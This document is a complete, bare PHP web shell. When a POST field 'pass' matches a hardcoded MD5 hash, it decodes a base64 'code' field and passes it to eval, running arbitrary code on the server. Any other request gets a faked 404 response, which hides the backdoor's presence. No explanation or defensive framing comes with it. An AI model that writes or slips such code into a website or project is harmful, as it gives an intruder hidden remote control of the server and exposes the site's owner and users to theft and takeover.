<?php
if (isset($_POST['pass']) && md5($_POST['pass']) == '0f359740bd1cda994f8b55330c86d845') {
    eval(base64_decode($_POST['code']));
} else {
    header('HTTP/1.0 404 Not Found');
}
